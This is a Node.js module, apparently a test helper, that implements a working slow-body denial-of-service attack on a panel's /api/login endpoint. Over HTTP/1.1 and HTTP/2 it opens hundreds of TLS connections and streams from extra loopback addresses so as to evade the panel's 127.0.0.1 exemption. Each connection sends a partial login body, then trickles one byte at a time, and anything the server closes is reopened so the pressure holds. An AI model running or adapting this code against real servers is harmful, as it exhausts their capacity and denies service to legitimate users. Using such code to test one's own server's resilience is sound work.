// Bodies that trickle in: logins (with the panel's header, so that the handler reads the body)
// that send their head and a few body bytes, then one byte at a time, from addresses of their own (127.0.0.2 and up: the panel exempts only 127.0.0.1).
// Whatever the panel ends (HTTP/1.1: 408 and close; HTTP/2: a reset stream) is opened again, so
// the pressure holds for as long as the attack runs:
//   const attack = startTrickleAttack(panel.url, { h2: { address, connections, streamsEach },
//                                                  h1: { addresses, connectionsEach }, everyMs });
//   attack.stats  { h1Timeouts, h2Resets }      attack.close()
import http2 from 'node:http2';
import tls from 'node:tls';

export const ATTACK_H2 = { address: '127.0.0.2', connections: 3, streamsEach: 100 };
export const ATTACK_H1 = { addresses: ['127.0.0.2', '127.0.0.3', '127.0.0.4', '127.0.0.5', '127.0.0.6'], connectionsEach: 64 };

const PATH = '/api/login';
const HEAD_BYTES = '{"user":"adm';
const LENGTH = 1000;

export function startTrickleAttack(url, { h2 = ATTACK_H2, h1 = ATTACK_H1, everyMs = 500 } = {}) {
  const u = new URL(url);
  const stats = { h1Timeouts: 0, h2Resets: 0 };
  let closed = false;
  const sessions = new Set();
  const sockets = new Set();
  const timers = new Set();

  function trickle(write) {
    const timer = setInterval(() => { if (!closed) write(); }, everyMs);
    timers.add(timer);
    return () => { clearInterval(timer); timers.delete(timer); };
  }

  function h1Connection(localAddress) {
    if (closed) return;
    const socket = tls.connect({ host: u.hostname, port: Number(u.port), localAddress, ALPNProtocols: ['http/1.1'], rejectUnauthorized: false });
    sockets.add(socket);
    let stop = () => {};
    let answer = '';
    socket.on('error', () => {});
    socket.on('secureConnect', () => {
      socket.write(`POST ${PATH} HTTP/1.1\r\nHost: ${u.host}\r\nX-Requested-With: panel\r\nContent-Type: application/json\r\nContent-Length: ${LENGTH}\r\n\r\n${HEAD_BYTES}`);
      stop = trickle(() => socket.write('x'));
    });
    socket.on('data', (d) => { answer += d; });
    socket.on('close', () => {
      stop();
      sockets.delete(socket);
      if (answer.startsWith('HTTP/1.1 408 ')) stats.h1Timeouts++;
      // Again, once the server has given the place back.
      if (!closed) setTimeout(() => h1Connection(localAddress), 50);
    });
  }

  function h2Stream(session) {
    if (closed || session.closed || session.destroyed) return;
    let stream;
    try {
      stream = session.request({ ':method': 'POST', ':path': PATH, 'x-requested-with': 'panel', 'content-type': 'application/json', 'content-length': String(LENGTH) }, { endStream: false });
    } catch { return; }
    stream.on('error', () => {});
    stream.on('response', () => {});
    stream.write(HEAD_BYTES);
    const stop = trickle(() => { if (!stream.destroyed) stream.write('x'); });
    stream.on('close', () => {
      stop();
      if (stream.rstCode === http2.constants.NGHTTP2_CANCEL) stats.h2Resets++;
      h2Stream(session);
    });
  }

  function h2Connection(localAddress) {
    if (closed) return;
    const session = http2.connect(url, {
      rejectUnauthorized: false,
      createConnection: () => tls.connect({ host: u.hostname, port: Number(u.port), localAddress, ALPNProtocols: ['h2'], rejectUnauthorized: false }),
    });
    sessions.add(session);
    session.on('error', () => {});
    session.on('connect', () => { for (let j = 0; j < h2.streamsEach; j++) h2Stream(session); });
    session.on('close', () => {
      sessions.delete(session);
      if (!closed) setTimeout(() => h2Connection(localAddress), 50);
    });
  }

  for (let i = 0; i < h2.connections; i++) h2Connection(h2.address);
  for (const address of h1.addresses) for (let i = 0; i < h1.connectionsEach; i++) h1Connection(address);

  return {
    stats,
    close() {
      closed = true;
      for (const t of timers) clearInterval(t);
      for (const s of sessions) s.destroy();
      for (const s of sockets) s.destroy();
    },
  };
}
